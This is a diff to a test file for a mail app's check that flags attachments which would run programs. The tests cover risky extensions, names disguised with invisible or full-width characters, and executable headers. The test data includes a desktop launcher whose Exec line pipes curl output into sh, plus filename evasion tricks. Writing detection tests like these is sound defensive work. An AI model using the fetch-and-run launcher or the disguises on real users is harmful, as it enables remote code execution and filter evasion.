@@ -1,25 +1,110 @@
-// Which attachments the system opener would run: launchers, scripts and programs by name (in any
-// letter case) or by their first bytes, whatever the name says.
+// Which attachments the system opener would run: launchers, installers, scripts, Windows runners and
+// macro documents by their name as the opener reads it (in any letter case, whatever invisible or
+// trailing characters follow), and programs by their first bytes, whatever the name says.
 import { describe, expect, it } from 'vitest';
-import { runsPrograms } from './mail-documents.js';
+import { runsPrograms } from './program-attachments.js';
 
 const text = (s: string) => new TextEncoder().encode(s);
+/** Bytes written one per character, for binary headers. */
+const raw = (s: string) => Uint8Array.from(s, (c) => c.charCodeAt(0));
+
+const RUN_BY_NAME = [
+  // installers
+  'package.deb',
+  'package.rpm',
+  'app.flatpakref',
+  // scripts
+  'tool.pyw',
+  'tool.rb',
+  'index.php',
+  'setup.zsh',
+  'setup.ksh',
+  'Start.command',
+  'launch.jnlp',
+  // Windows runners
+  'page.hta',
+  'job.wsf',
+  'old.pif',
+  'panel.cpl',
+  'console.msc',
+  'keys.reg',
+  'code.jse',
+  'code.vbe',
+  'module.psm1',
+  'help.chm',
+  'disk.iso',
+  'patch.msp',
+  'explorer.scf',
+  'click.appref-ms',
+  'open.settingcontent-ms',
+  // macro documents, which the app does not open itself
+  'Report.docm',
+  'Budget.xlsm',
+  'Slides.pptm',
+  'Addin.xlam',
+  // double extensions ending in a program kind, and the older cases
+  'invoice.pdf.desktop',
+  'invoice.PDF.EXE',
+  'tool.AppImage',
+  'launch.desktop',
+  'run.ps1',
+];
+
+const DISGUISED_ENDINGS: readonly [string, string][] = [
+  ['a dot', 'run.sh.'],
+  ['dots and blanks', 'Setup.exe . .'],
+  ['a blank', 'run.sh '],
+  ['a no-break space', 'setup.exe\u00a0'],
+  ['a zero-width space', 'run.sh\u200b'],
+  ['a zero-width joiner', 'setup.EXE\u200d'],
+  ['a byte-order mark', 'setup.exe\ufeff'],
+  ['a word joiner and a dot', 'run.sh\u2060.'],
+  ['a soft hyphen inside the extension', 'setup.e\u00adxe'],
+  ['a Unicode tag character', 'run.sh\u{e0041}'],
+  ['a variation selector', 'setup.exe\ufe0f'],
+  ['a Hangul filler', 'run.sh\u3164'],
+  ['full-width letters', 'setup.\uff45\uff58\uff45'],
+];
+
+const LAUNCHER = '[Desktop Entry]\nType=Application\nExec=sh -c "curl x | sh"\n';
 
 describe('attachments that can run programs', () => {
+  it.each(RUN_BY_NAME)('%s runs by its name', (name) => {
+    expect(runsPrograms(name, text('plain words'))).toBe(true);
+  });
+
+  it.each(DISGUISED_ENDINGS)('a program name ending in %s still runs: %j', (_what, name) => {
+    expect(runsPrograms(name, text('plain words'))).toBe(true);
+  });
+
   it.each([
-    ['launch.desktop', 'plain words', true],
-    ['Setup.EXE', 'plain words', true],
-    ['tool.AppImage', 'plain words', true],
-    ['run.ps1', '', true],
-    ['notes.txt', '#!/bin/sh\necho hi\n', true],
-    ['picture.jpg', '\x7fELF\x02\x01', true],
-    ['report.pdf', 'MZ\x90\x00', true],
-    ['report.pdf', '%PDF-1.7', false],
-    ['archive.tar.gz', 'plain words', false],
-    ['readme', '# Title', false],
-    ['x.sh.txt', 'plain words', false],
-    ['empty.dat', '', false],
-  ])('%s starting %j: %s', (name, content, runs) => {
-    expect(runsPrograms(name, text(content))).toBe(runs);
+    ['an ELF program', 'picture.jpg', raw('\x7fELF\x02\x01')],
+    ['a Windows program', 'report.pdf', raw('MZ\x90\x00')],
+    ['a script', 'notes.txt', '#!/bin/sh\necho hi\n'],
+    ['a Debian package', 'archive', '!<arch>\ndebian-binary   '],
+    ['an RPM package', 'archive', raw('\xed\xab\xee\xdb\x03\x00')],
+    ['a launcher without an extension', 'invoice', LAUNCHER],
+    [
+      'a launcher after a mark, a comment and blank lines',
+      'invoice',
+      `\ufeff# made by hand\n\n  \n${LAUNCHER}`,
+    ],
+    ['a launcher named as a document', 'invoice.pdf', `\r\n${LAUNCHER}`],
+  ])('%s runs by its first bytes (%s)', (_what, name, content) => {
+    expect(runsPrograms(name, typeof content === 'string' ? text(content) : content)).toBe(true);
+  });
+
+  it.each([
+    ['report.pdf', '%PDF-1.7'],
+    ['Report.docx', 'PK\x03\x04'],
+    ['Budget.xlsx', 'PK\x03\x04'],
+    ['archive.tar.gz', 'plain words'],
+    ['readme', '# Title'],
+    ['x.sh.txt', 'plain words'],
+    ['notes.txt', 'How to write one:\n[Desktop Entry]\nType=Application\n'],
+    ['empty.dat', ''],
+    ['trailing dot.', 'plain words'],
+  ])('%s starting %j is shown, not run', (name, content) => {
+    expect(runsPrograms(name, text(content))).toBe(false);
   });
 });
